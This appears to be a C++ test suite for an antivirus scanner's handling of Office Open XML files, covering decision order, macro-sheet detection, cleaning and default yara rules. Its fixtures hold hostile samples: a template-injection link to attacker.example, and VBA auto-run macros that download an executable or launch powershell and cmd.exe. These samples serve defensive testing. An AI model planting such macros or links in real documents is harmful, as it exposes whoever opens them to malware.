// Office Open XML packages through the exported calls: the OOXML scanner's
// order of decisions, its detectors, the cleans of mode 1, and the default
// rules. Packages are assembled with Python's zipfile from Office-written
// samples; zipfile says what a cleaned package holds, LibreOffice that it
// still opens, sigtool and yara what the default rules should say.
#include <gtest/gtest.h>

#include <cstdlib>
#include <map>

#include "ext_scan_clean/ext_scan_clean.h"
#include "olefile/olefile.h"
#include "openxml/openxml.h"
#include "quillcore.h"
#include "tests/cfb_builder.h"
#include "tests/dropper_spellings.h"
#include "tests/equation_workbook.h"
#include "tests/package_builder.h"
#include "tests/vba_builder.h"

namespace sifter {
namespace {

using common::Bytes;
using testing::CfbNode;
using testing::ContentTypesWith;
using testing::Override;
using testing::Part;
using testing::Rel;
using testing::RelationshipsWith;
using testing::ScanAnswer;
using testing::ShellQuote;
using testing::TempDir;

const std::string kClean = ScanAnswer(0, "");

using Sources = std::vector<std::pair<std::string, std::string>>;

std::string sub(const std::string& name, const std::string& body) {
  return "Attribute VB_Name = \"Module1\"\r\nSub " + name + "()\r\n" + body + "\r\nEnd Sub\r\n";
}

// A vbaProject.bin as Office lays it out: the VBA storage and the PROJECT
// stream at the root.
Bytes vbaProject(const Sources& sources) {
  return testing::BuildCfb(CfbNode::Storage("Root Entry", testing::SimpleVbaProject(sources)));
}

const char* kVbaProjectRel = "http://schemas.microsoft.com/office/2006/relationships/vbaProject";
const char* kAttached = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate";

// Parts that turn the harmless Word document into a template-injection one.
std::vector<testing::PkgMember> injectionParts() {
  return {
      Part("word/_rels/settings.xml.rels",
           RelationshipsWith(Rel("rId1", kAttached, "http://attacker.example/t.dotm", "External"))),
      Part("word/settings.xml",
           testing::XmlDecl() +
               "<w:settings xmlns:w=\"http://schemas.openxmlformats.org/wordprocessingml/2006/main\" "
               "xmlns:r=\"http://schemas.openxmlformats.org/officeDocument/2006/relationships\"><w:zoom/><w:attachedTemplate r:id=\"rId1\"/></w:settings>")};
}

class OoxmlScan : public ::testing::Test {
 protected:
  void SetUp() override { UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", ""); }
  void UseRules(const std::string& ooxmldb, const std::string& ini) {
    testing::MakeDirs(dir_ / "vdb");
    testing::WriteFile(dir_ / "vdb/vdb.ver", std::string("1"));
    std::remove((dir_ / "vdb/ooxml.db").c_str());
    if (!ooxmldb.empty()) testing::CopyFile(ooxmldb, dir_ / "vdb/ooxml.db");
    testing::CopyFile(testing::BinaryDir() + "/test-rules/verdicts.db", dir_ / "vdb/rtf.db");
    testing::WriteFile(dir_ / "quillcore.ini", ini);
    testing::ChangeDir in(dir_.path());
    testing::CaptureOutput quiet;
    free(InitEngine());
  }
  void ContentRow(const std::string& digest, int status, const std::string& name, int action = 1) {
    std::string stmt =
        "CREATE TABLE IF NOT EXISTS hashsign (id INTEGER PRIMARY KEY AUTOINCREMENT, hash_value VARCHAR(64), "
        "file_type VARCHAR(64), wbgstatus integer DEFAULT 0, action integer DEFAULT 0, virusname VARCHAR(64), "
        "comment VARCHAR(255), update_time timestamp DEFAULT CURRENT_TIMESTAMP, created_time timestamp DEFAULT "
        "CURRENT_TIMESTAMP); INSERT INTO hashsign (hash_value, file_type, wbgstatus, action, virusname, comment) "
        "VALUES ('" +
        digest + "','ooxml'," + std::to_string(status) + "," + std::to_string(action) + ",'" + name + "','');";
    ASSERT_EQ(testing::Run("sqlite3 " + ShellQuote(dir_ / "vdb/hashsign.dat") + " " + ShellQuote(stmt)), 0);
  }
  std::string Scan(const std::string& path, int mode = 0) {
    testing::ChangeDir in(dir_.path());
    testing::CaptureOutput cap;
    char* a = ProcessFile(path.c_str(), mode);
    std::string s = a;
    free(a);
    out_ = cap.Stdout();
    err_ = cap.Stderr();
    return s;
  }

  // The harmless Word document with a VBA project of these modules, and
  // other parts added.
  std::string Docm(const std::string& name, const Sources& sources, const std::vector<testing::PkgMember>& extra = {}) {
    const std::string base = testing::OpenXMLTestData("harmless-clean.docm");
    std::vector<testing::PkgMember> parts = extra;
    if (!sources.empty()) {
      std::string ct = testing::ReadPart(base, "[Content_Types].xml");
      ct.insert(ct.find("<Default Extension=\"rels\""), testing::VBAProjectDefault());
      std::string rels = testing::ReadPart(base, "word/_rels/document.xml.rels");
      rels.insert(rels.find("</Relationships>"), Rel("rId9", kVbaProjectRel, "vbaProject.bin"));
      testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
      parts.push_back(Part("[Content_Types].xml", ct));
      parts.push_back(Part("word/_rels/document.xml.rels", rels));
      parts.push_back(testing::PartFromFile("word/vbaProject.bin", docs_ / (name + ".vba")));
    }
    const std::string path = docs_ / name;
    testing::BuildPackage(path, {base, {}, parts});
    return path;
  }
  // Excel's macro workbook with its project's modules replaced.
  std::string Xlsm(const std::string& name, const Sources& sources, const std::vector<std::string>& drop = {}) {
    testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
    const std::string path = docs_ / name;
    testing::BuildPackage(
        path, {ExcelWorkbook(), drop, {testing::PartFromFile("xl/vbaProject.bin", docs_ / (name + ".vba"))}});
    return path;
  }
  // The Excel 4.0 sample, its macro sheet hidden (so that its Auto_Open name
  // starts it) or not, with other parts set.
  std::string MacroSheetWorkbook(const std::string& name, bool hidden,
                                 const std::vector<testing::PkgMember>& parts = {}) {
    const std::string base = testing::OpenXMLTestData("excel4_sample_macro.xlsm");
    std::vector<testing::PkgMember> members = parts;
    if (hidden) {
      std::string wb = testing::ReadPart(base, "xl/workbook.xml");
      wb = common::ReplaceAll(wb, "<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
                              "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>");
      members.push_back(Part("xl/workbook.xml", wb));
    }
    const std::string path = docs_ / name;
    testing::BuildPackage(path, {base, {}, members});
    return path;
  }
  // A package of a kind ("ppt" or "xl") with only a VBA project and a stray
  // macro-sheet part that names auto_open.
  std::string Pptm(const std::string& name, const Sources& sources, const std::string& kind = "ppt") {
    testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
    const std::string main = kind == "ppt" ? "/ppt/presentation.xml" : "/xl/workbook.xml";
    const std::string path = docs_ / name;
    testing::BuildPackage(path,
                          {"",
                           {},
                           {Part("[Content_Types].xml",
                                 ContentTypesWith(Override(main, "m") + Override("/xl/macrosheets/sheet1.xml", "s"))),
                            Part(main.substr(1), "<main/>"),
                            Part("xl/macrosheets/sheet1.xml", "<xm:macrosheet>auto_open()</xm:macrosheet>"),
                            testing::PartFromFile(kind + "/vbaProject.bin", docs_ / (name + ".vba"))}});
    return path;
  }
  const std::string& ExcelWorkbook() {
    if (excel_.empty()) excel_ = testing::DecryptedExcelWorkbook(docs_.path());
    return excel_;
  }

  TempDir dir_, docs_;
  std::string out_, err_, excel_;
};

// The gathered text of a package, as the scanner hashes it.
std::string mergedCode(const std::string& path) {
  auto pkg = openxml::InitOpenXmlFile(path);
  EXPECT_TRUE(pkg.ok()) << pkg.errorText();
  if (!pkg || !pkg->VBAMacros) return std::string();
  for (const auto& [project, modules] : *pkg->VBAMacros) return olefile::MergeMacrosCode(modules);
  return std::string();
}

std::string sha256(const std::string& text) { return common::HashSHA256(common::View(text)); }

TEST_F(OoxmlScan, OrderOfDecisions) {
  const Sources black = {{"Module1", sub("Main", "' QUILLON-OOXML-BLACK\r\nx = 1")}};
  const Sources gray = {{"Module1", sub("Main", "' QUILLON-OOXML-GRAY\r\nx = 1")}};
  const Sources brokenFill = {{"Module1", sub("Main", "' QUILLON-OOXML-NO-NAME\r\nx = 1")}};
  const Sources unknown = {{"Module1", sub("Main", "MsgBox \"known only by its digest\"")}};
  const Sources autoOpen = {{"Module1", sub("AutoOpen", "MsgBox \"hello from a document\"")}};
  const std::string heuristic = ext_scan_clean::HeuristicVirusName();

  // sigtool reads the project that the built package holds.
  const std::string blackDoc = Docm("black.docm", black);
  std::string sig;
  testing::Run("cd /tmp && unzip -p " + ShellQuote(blackDoc) + " word/vbaProject.bin > " + ShellQuote(docs_ / "p.bin") +
                   " && sigtool --vba=" + ShellQuote(docs_ / "p.bin") + " 2>&1",
               &sig);
  EXPECT_TRUE(common::Contains(sig, "quillon-ooxml-black")) << sig;

  EXPECT_EQ(Scan(blackDoc), ScanAnswer(2, "Test.Ooxml.Black"));
  EXPECT_EQ(Scan(Docm("gray.docm", gray, injectionParts())), ScanAnswer(1, "")) << "a gray rule stops the detectors";
  EXPECT_EQ(Scan(Docm("fill.docm", brokenFill, injectionParts())), ScanAnswer(2, "MSWord.TemplateInjection.a"))
      << "a failed fill lets the detectors run";
  EXPECT_EQ(Scan(Docm("inject.docx", {}, injectionParts())), ScanAnswer(2, "MSWord.TemplateInjection.a"));
  EXPECT_EQ(Scan(Docm("plain.docx", {})), kClean);

  // The heuristic, on and off; the extended attacks come first.
  EXPECT_EQ(Scan(Docm("auto.docm", autoOpen)), kClean) << "heuristic off";
  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
  EXPECT_EQ(Scan(docs_ / "auto.docm"), ScanAnswer(2, heuristic));
  EXPECT_EQ(Scan(Docm("auto-inject.docm", autoOpen, injectionParts())), ScanAnswer(2, "MSWord.TemplateInjection.a"));
  EXPECT_EQ(Scan(Docm("fill-auto.docm", {{"Module1", sub("AutoOpen", "' QUILLON-OOXML-NO-NAME")}})),
            ScanAnswer(2, heuristic));

  // Rows of the content digest database.
  ContentRow(sha256(mergedCode(blackDoc)), 0, "White.Row");
  EXPECT_EQ(Scan(blackDoc), kClean) << "a white row beats the rule";
  const std::string unknownDoc = Docm("unknown.docm", unknown, injectionParts());
  ContentRow(sha256(mergedCode(unknownDoc)), 2, "Black.Row");
  EXPECT_EQ(Scan(unknownDoc), ScanAnswer(2, "Black.Row")) << "a black row comes before the detectors";
  ContentRow(sha256(mergedCode(docs_ / "gray.docm")), 2, "Row.Below.Rule");
  EXPECT_EQ(Scan(docs_ / "gray.docm"), ScanAnswer(1, "")) << "a black row comes after a rule";
  ContentRow(sha256(mergedCode(docs_ / "fill.docm")), 2, "Row.Passed.Over");
  EXPECT_EQ(Scan(docs_ / "fill.docm"), ScanAnswer(2, "MSWord.TemplateInjection.a"))
      << "after a failed fill the black row is passed over";

  // No "ooxml" rule set: no package is scanned.
  UseRules("", "[general]\nEnableHeuristic=1\n");
  EXPECT_EQ(Scan(blackDoc), testing::NoRuleSetAnswer(blackDoc, "ooxml"));
  EXPECT_EQ(Scan(docs_ / "inject.docx"), testing::NoRuleSetAnswer(docs_ / "inject.docx", "ooxml"));
}

TEST_F(OoxmlScan, MacroSheetsOfWorkbooksWithoutVBA) {
  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
  const std::string heuristic = ext_scan_clean::HeuristicVirusName();
  const std::string sheet =
      testing::ReadPart(testing::OpenXMLTestData("excel4_sample_macro.xlsm"), "xl/macrosheets/sheet1.xml");

  // Excel's sample as written: its macro sheet is visible and its text names
  // no auto-run procedure.
  EXPECT_EQ(Scan(testing::OpenXMLTestData("excel4_sample_macro.xlsm")), kClean);
  // Hidden, its Auto_Open name starts it; that needs no heuristic switch.
  const std::string hidden = MacroSheetWorkbook("hidden.xlsm", true);
  EXPECT_EQ(Scan(hidden), ScanAnswer(2, heuristic));
  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "");
  EXPECT_EQ(Scan(hidden), ScanAnswer(2, heuristic));

  // The text of the macro sheets is looked up by digest; a part of 10 bytes
  // is left out of it, one of 11 is not.
  const std::string rows = MacroSheetWorkbook("rows.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789")});
  ContentRow(sha256(sheet), 2, "Sheet.Row");
  EXPECT_EQ(Scan(rows), ScanAnswer(2, "Sheet.Row"));
  const std::string eleven =
      MacroSheetWorkbook("eleven.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789A")});
  EXPECT_EQ(Scan(eleven), kClean);
  ContentRow(sha256(sheet + "0123456789A"), 2, "Two.Sheets.Row");
  EXPECT_EQ(Scan(eleven), ScanAnswer(2, "Two.Sheets.Row"));

  // The heuristic runs on the macro sheets' text.
  const std::string named =
      MacroSheetWorkbook("named.xlsm", false,
                         {Part("xl/macrosheets/sheet1.xml", common::ReplaceAll(sheet, "HALT()", "RUN(auto_open())"))});
  EXPECT_EQ(Scan(named), kClean) << "heuristic off";
  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
  EXPECT_EQ(Scan(named), ScanAnswer(2, heuristic));
}

TEST_F(OoxmlScan, PresentationsAreMatchedButGatherNoMacroSheets) {
  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
  EXPECT_EQ(Scan(Pptm("black.pptm", {{"Module1", sub("Main", "' QUILLON-OOXML-BLACK\r\nx = 1")}})),
            ScanAnswer(2, "Test.Ooxml.Black"));
  // A project of comments gives no code: a workbook then gathers its macro
  // sheets, whose text names auto_open, a presentation does not.
  const Sources comments = {{"Module1", "Attribute VB_Name = \"Module1\"\r\n' just a comment line\r\n"}};
  EXPECT_EQ(Scan(Pptm("comments.xlsm", comments, "xl")), ScanAnswer(2, ext_scan_clean::HeuristicVirusName()));
  EXPECT_EQ(Scan(Pptm("comments.pptm", comments)), kClean);
}

TEST_F(OoxmlScan, BrokenAndEncryptedPackagesAreClean) {
  const std::string noType = docs_ / "other.docx";
  testing::BuildPackage(noType, {"",
                                 {},
                                 {Part("[Content_Types].xml", ContentTypesWith(Override("/visio/document.xml", "v"))),
                                  Part("word/vbaProject.bin", "QUILLON-OOXML-BLACK")}});
  EXPECT_EQ(Scan(noType), kClean);
  const std::string broken = docs_ / "broken.docx";
  testing::BuildPackage(broken,
                        {"", {}, {Part("[Content_Types].xml", "<Types"), Part("x.xml", "QUILLON-OOXML-BLACK")}});
  EXPECT_EQ(Scan(broken), kClean);
  // The decrypted workbook's project holds Auto_Open with a message box:
  // no rule, heuristic off.
  EXPECT_EQ(Scan(ExcelWorkbook()), kClean);
}

// The local header offset of each member of a package written by zipfile
// (no archive comment), by name, and where its directory entry keeps it.
std::map<std::string, std::pair<uint32_t, size_t>> headerOffsets(const std::string& zip) {
  std::map<std::string, std::pair<uint32_t, size_t>> offsets;
  const auto* b = reinterpret_cast<const uint8_t*>(zip.data());
  size_t at = common::LE32(b + zip.size() - 22 + 16);
  for (size_t n = common::LE16(b + zip.size() - 22 + 10); n > 0; --n) {
    const size_t name = common::LE16(b + at + 28);
    offsets[zip.substr(at + 46, name)] = {common::LE32(b + at + 42), at + 42};
    at += 46 + name + common::LE16(b + at + 30) + common::LE16(b + at + 32);
  }
  return offsets;
}

// The package with every directory entry's local header offset a byte past
// the header.
std::string offsetsAByteOff(std::string zip) {
  for (const auto& [name, o] : headerOffsets(zip))
    common::PutLE32(reinterpret_cast<uint8_t*>(&zip[o.second]), o.first + 1);
  return zip;
}

// The Equation Editor lure of 2020: a workbook that loads an Equation 2.0
// object on opening. Its directory may give every local header's offset a
// byte too far, or a byte may stand before the object's member with the
// directory as written (unzip reads it, saying so): the object is found in
// either. When the object's local header is gone, or the content types do
// not read as the directory says, the member cannot be read: the scan is
// incomplete, never clean.
TEST_F(OoxmlScan, EquationEditorLureWithItsMembersOffTheirOffsets) {
  const std::string path = docs_ / "lure.xlsx";
  testing::EquationWorkbook(path, testing::Equation2Class());
  const std::string shipped = testing::ReadFile(path);
  const auto offsets = headerOffsets(shipped);
  const std::string object = "xl/embeddings/oleObject1.bin";
  const std::string found = ScanAnswer(2, "MSOffice.CVE-2017-11882");
  auto incomplete = [](const std::string& part, uint32_t offset) {
    return "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,"
           "\"Message\":\"scan incomplete: the part " +
           part + " was not read: no local header at or near the directory's offset " + std::to_string(offset) +
           "\"}";
  };
  auto destroyed = [&](const std::string& part) {
    std::string z = shipped;
    std::fill(z.begin() + offsets.at(part).first, z.begin() + offsets.at(part).first + 30 + part.size(), 'x');
    return z;
  };
  struct Case {
    const char* what;
    std::string bytes;
    std::string answer;
  } cases[] = {
      {"as shipped", shipped, found},
      {"every offset a byte past its header", offsetsAByteOff(shipped), found},
      {"a byte before the object's member",
       [&] {
         std::string z = shipped;
         z.insert(offsets.at(object).first, 1, '\0');
         return z;
       }(),
       found},
      {"the object's local header destroyed", destroyed(object), incomplete(object, offsets.at(object).first)},
      // The first member: its header begins the file.
      {"the content types with a checksum that is not theirs",
       [&] {
         std::string z = shipped;
         const size_t crc = offsets.at("[Content_Types].xml").second - 42 + 16;
         z[crc] = char(z[crc] ^ 1);
         return z;
       }(),
       "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,"
       "\"Message\":\"scan incomplete: the part [Content_Types].xml was not read: zip: checksum error\"}"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    testing::WriteFile(path, c.bytes);
    EXPECT_EQ(Scan(path), c.answer);
  }
}

// ---------------------------------------------------------------------------
// Mode 1.

TEST_F(OoxmlScan, CleanedWordDocumentRescansCleanAndOpens) {
  const std::string path =
      Docm("clean.docm", {{"NewMacros", sub("AutoOpen", "' QUILLON-CLEAN-DOCX\r\nShell \"calc.exe\"")}});
  EXPECT_EQ(Scan(path, 1), ScanAnswer(2, "Test.Clean.Docx", 2, 1)) << err_;
  EXPECT_EQ(Scan(path), kClean);
  std::vector<std::string> names;
  for (const testing::PkgListing& l : testing::ListPackage(path)) names.push_back(l.name);
  EXPECT_EQ(names.size(), 11u);
  EXPECT_EQ(std::count(names.begin(), names.end(), "word/vbaProject.bin"), 0);
  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(path, "txt:Text"), "This is a harmless test document."));
}

// A macro document whose directory gives every offset a byte too far,
// which Python's zipfile cannot read: its clean is written whole, and
// zipfile lists it, it rescans clean and LibreOffice opens it.
TEST_F(OoxmlScan, CleanedDocumentWhoseOffsetsWereOffOpens) {
  const std::string path =
      Docm("off.docm", {{"NewMacros", sub("AutoOpen", "' QUILLON-CLEAN-DOCX\r\nShell \"calc.exe\"")}});
  testing::WriteFile(path, offsetsAByteOff(testing::ReadFile(path)));
  const std::string readAll =
      " -c 'import sys, zipfile; z = zipfile.ZipFile(sys.argv[1]); [z.read(n) for n in z.namelist()]' ";
  EXPECT_NE(testing::Run(testing::Python() + readAll + ShellQuote(path) + " 2>/dev/null"), 0);
  EXPECT_EQ(Scan(path, 1), ScanAnswer(2, "Test.Clean.Docx", 2, 1)) << err_;
  EXPECT_EQ(Scan(path), kClean);
  EXPECT_EQ(testing::Run(testing::Python() + readAll + ShellQuote(path)), 0);
  std::vector<std::string> names;
  for (const testing::PkgListing& l : testing::ListPackage(path)) names.push_back(l.name);
  EXPECT_EQ(names.size(), 11u);
  EXPECT_EQ(std::count(names.begin(), names.end(), "word/vbaProject.bin"), 0);
  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(path, "txt:Text"), "This is a harmless test document."));
}

TEST_F(OoxmlScan, CleanedWorkbookRescansCleanAndOpens) {
  const std::string path = Xlsm("clean.xlsm", {{"Module1", sub("Auto_Open", "' QUILLON-CLEAN-XLSX\r\nMsgBox 1")}});
  EXPECT_EQ(Scan(path, 1), ScanAnswer(2, "Test.Clean.Xlsx", 2, 1)) << err_;
  EXPECT_EQ(Scan(path), kClean);
  auto pkg = openxml::InitOpenXmlFile(path);
  ASSERT_TRUE(pkg.ok());
  EXPECT_FALSE(pkg->HasVBAProject);
  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(path, "csv"), "Test Calculation"));
}

TEST_F(OoxmlScan, DigestRowsCleanWithTheBuiltInPrograms) {
  // A Word document known by its code.
  const std::string doc = Docm("row.docm", {{"Module1", sub("Main", "MsgBox \"row clean\"")}});
  ContentRow(sha256(mergedCode(doc)), 2, "Row.Word", 2);
  EXPECT_EQ(Scan(doc, 1), ScanAnswer(2, "Row.Word", 2, 1)) << err_;
  EXPECT_EQ(Scan(doc), kClean);
  EXPECT_NE(testing::LibreOfficeText(doc, "txt:Text"), "");

  // A workbook known by its macro sheets loses them.
  const std::string book = MacroSheetWorkbook("row.xlsm", false);
  ContentRow(sha256(testing::ReadPart(book, "xl/macrosheets/sheet1.xml")), 2, "Row.Sheets", 2);
  EXPECT_EQ(Scan(book, 1), ScanAnswer(2, "Row.Sheets", 2, 1)) << err_;
  EXPECT_EQ(Scan(book), kClean);
  for (const testing::PkgListing& l : testing::ListPackage(book))
    EXPECT_FALSE(common::StartsWith(l.name, "xl/macrosheets/")) << l.name;
  const std::string wb = testing::ReadPart(book, "xl/workbook.xml");
  EXPECT_FALSE(common::Contains(wb, "Macro1"));
  EXPECT_FALSE(common::Contains(wb, "definedName"));

  // There is no built-in program for presentations.
  const std::string ppt = Pptm("row.pptm", {{"Module1", sub("Main", "MsgBox \"presentation\"")}});
  ContentRow(sha256(mergedCode(ppt)), 2, "Row.Ppt", 2);
  const std::string before = testing::ReadFile(ppt);
  EXPECT_EQ(Scan(ppt, 1), ScanAnswer(2, "Row.Ppt", 2, 0));
  EXPECT_TRUE(common::Contains(err_, "unknown document, clean code not implement")) << err_;
  EXPECT_EQ(testing::ReadFile(ppt), before);
}

TEST_F(OoxmlScan, FailedCleansLeaveTheFileAsItWas) {
  struct Case {
    const char* what;
    std::string path;
    std::string answer;
    std::string error;
  } cases[] = {
      {"a program of another package", Docm("acad.docm", {{"Module1", sub("Main", "' QUILLON-CLEAN-ACAD\r\nx = 1")}}),
       ScanAnswer(2, "Test.Acad.Program", 2, 0), "unknown package opcode: 0x60"},
      {"an empty program", Docm("empty.docm", {{"Module1", sub("Main", "' QUILLON-CLEAN-EMPTY\r\nx = 1")}}),
       ScanAnswer(2, "Test.Empty.Program", 2, 0), "invalid clean script or init open xml failed"},
      {"a workbook without its relationships part",
       Xlsm("norels.xlsm", {{"Module1", sub("Main", "' QUILLON-CLEAN-XLSX\r\nx = 1")}}, {"xl/_rels/workbook.xml.rels"}),
       ScanAnswer(2, "Test.Clean.Xlsx", 2, 0), "archive is empty"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    const std::string before = testing::ReadFile(c.path);
    EXPECT_EQ(Scan(c.path, 1), c.answer);
    EXPECT_TRUE(common::Contains(err_, c.error)) << err_;
    EXPECT_EQ(testing::ReadFile(c.path), before);
  }
}

TEST_F(OoxmlScan, OtherActionsInModeOne) {
  const std::string ignored = Docm("ignore.docm", {{"Module1", sub("Main", "' QUILLON-OOXML-IGNORE\r\nx = 1")}});
  const std::string before = testing::ReadFile(ignored);
  EXPECT_EQ(Scan(ignored, 1), ScanAnswer(2, "Test.Ignore", 0, 1));
  EXPECT_EQ(testing::ReadFile(ignored), before);

  // The built-in detectors delete.
  const std::string inject = Docm("inject.docx", {}, injectionParts());
  EXPECT_EQ(Scan(inject, 1), ScanAnswer(2, "MSWord.TemplateInjection.a", 1, 1));
  EXPECT_FALSE(testing::Exists(inject));
  const std::string hidden = MacroSheetWorkbook("hidden.xlsm", true);
  EXPECT_EQ(Scan(hidden, 1), ScanAnswer(2, ext_scan_clean::HeuristicVirusName(), 1, 1));
  EXPECT_FALSE(testing::Exists(hidden));
}

// ---------------------------------------------------------------------------
// The shipped rules.

class DefaultOoxmlRules : public OoxmlScan {
 protected:
  void SetUp() override { UseRules(testing::DistDir() + "/vdb/ooxml.db", ""); }
  // What yara says of sigtool's reading of a package's project: the first
  // matching rule, or "".
  std::string YaraOnSigtool(const std::string& path, const std::string& part, const std::string& controls = "") {
    TempDir t;
    testing::Run("unzip -p " + ShellQuote(path) + " " + ShellQuote(part) + " > " + ShellQuote(t / "p.bin"));
    testing::Run("cd /tmp && sigtool --vba=" + ShellQuote(t / "p.bin") + " > " + ShellQuote(t / "code.txt") + " 2>&1");
    // The engine tells the rules the package's kind, here that of the
    // project's folder, and the facts of the code.
    const std::string kind = common::StartsWith(part, "xl/")    ? "excel"
                             : common::StartsWith(part, "ppt/") ? "powerpoint"
                                                                : "word";
    std::string out;
    testing::Run("yara -d document_kind=" + kind + " " + testing::YaraVBAFacts(testing::ReadFile(t / "code.txt"), controls) + " " +
                     ShellQuote(testing::SourcePath("rules/ooxml.yar")) + " " + ShellQuote(t / "code.txt") + " 2>&1",
                 &out);
    return out.substr(0, out.find(' '));
  }
};

TEST_F(DefaultOoxmlRules, DroppersAndHarmlessDocuments) {
  struct Case {
    const char* what;
    std::string path;
    std::string part;
    std::string name;
    std::string rule;
  } cases[] = {
      {"Word's own project: AutoOpen runs cmd.exe",
       [this] {
         const std::string base = testing::OpenXMLTestData("harmless-clean.docm");
         std::string ct = testing::ReadPart(base, "[Content_Types].xml");
         ct.insert(ct.find("<Default Extension=\"rels\""), testing::VBAProjectDefault());
         const std::string p = docs_ / "word-project.docm";
         testing::BuildPackage(p, {base,
                                   {},
                                   {Part("[Content_Types].xml", ct),
                                    testing::PartFromFile("word/vbaProject.bin", testing::WordVBAProject())}});
         return p;
       }(),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"Document_Open downloads",
       Docm("dl.docm", {{"ThisDocument",
                         "Private Sub Document_Open()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, "
                         "0\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"Workbook_Open starts powershell",
       Xlsm("ps.xlsm", {{"ThisWorkbook",
                         "Private Sub Workbook_Open()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell "
                         "-nop\"\r\nEnd Sub\r\n"}}),
       "xl/vbaProject.bin", "Macro.Excel.AutoRunDropper", "OOXML_Excel_AutoRun_Dropper"},
      {"Excel's own project: Auto_Open shows a message", ExcelWorkbook(), "xl/vbaProject.bin", "", ""},
      {"a shell call nobody starts", Docm("manual.docm", {{"Module1", sub("RunMe", "Shell \"notepad.exe\"")}}),
       "word/vbaProject.bin", "", ""},
      // Whatever blanks VBA takes between Sub, the name and "(", or after
      // Shell, as the editor would never write them.
      {"blanks and tabs in the head and after Shell",
       Docm("blanks.docm", {{"Module1", "Attribute VB_Name = \"Module1\"\r\nSub  AutoOpen \t ()\r\n"
                                        "    Shell\t \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"the head and the call across line continuations",
       Xlsm("joined.xlsm", {{"Module1", "Attribute VB_Name = \"Module1\"\r\nPrivate Sub _\r\n  Workbook_Open _\r\n  ()\r\n"
                                        "  Shell _\r\n    (\"cmd.exe /c calc\")\r\nEnd Sub\r\n"}}),
       "xl/vbaProject.bin", "Macro.Excel.AutoRunDropper", "OOXML_Excel_AutoRun_Dropper"},
      {"ShellExecute from Document_Close",
       Docm("execute.docm", {{"ThisDocument", "Private Sub Document_Close()\r\n  ShellExecute 0, \"open\", \"x.exe\", "
                                              "\"\", \"\", 0\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      // A head without its parameter list, which VBA takes, and what Word
      // runs when a document is made from the template.
      {"AutoOpen without a parameter list runs cmd.exe",
       Docm("bare.docm", {{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub AutoOpen\r\n"
                                         "  Shell \"cmd.exe /c calc\", vbHide\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"Document_New downloads",
       Docm("new.docm", {{"ThisDocument", "Private Sub Document_New()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", "
                                          "\"a.exe\", 0, 0\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"AutoNew without a parameter list runs a shell",
       Docm("autonew.docm", {{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nPublic Sub AutoNew ' new document\r\n"
                                            "  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"AutoOpen Static runs the value of a With block",
       Docm("static.docm", {{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub AutoOpen Static\r\n"
                                           "  With ActiveDocument.Variables(\"c\")\r\n    Shell .Value\r\n  End With\r\nEnd Sub\r\n"}}),
       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
      {"an AutoNew that only types a greeting", Docm("greeting.docm", {{"Module1", sub("AutoNew", "Selection.TypeText \"Dear \"")}}),
       "word/vbaProject.bin", "", ""},
      {"a name that only begins AutoOpen", Docm("later.docm", {{"Module1", sub("AutoOpenLater", "Shell \"calc.exe\"")}}),
       "word/vbaProject.bin", "", ""},
      {"AutoOpen with an object named shell",
       Docm("object.docm", {{"Module1", sub("AutoOpen", "Set shell = Nothing\r\nx = Shell32Folder")}}),
       "word/vbaProject.bin", "", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(YaraOnSigtool(c.path, c.part), c.rule);
    EXPECT_EQ(Scan(c.path), c.name.empty() ? kClean : ScanAnswer(2, c.name));
  }
  // The harmless Office documents.
  for (const char* doc : {"harmless-clean.docx", "harmless-clean.docm"})
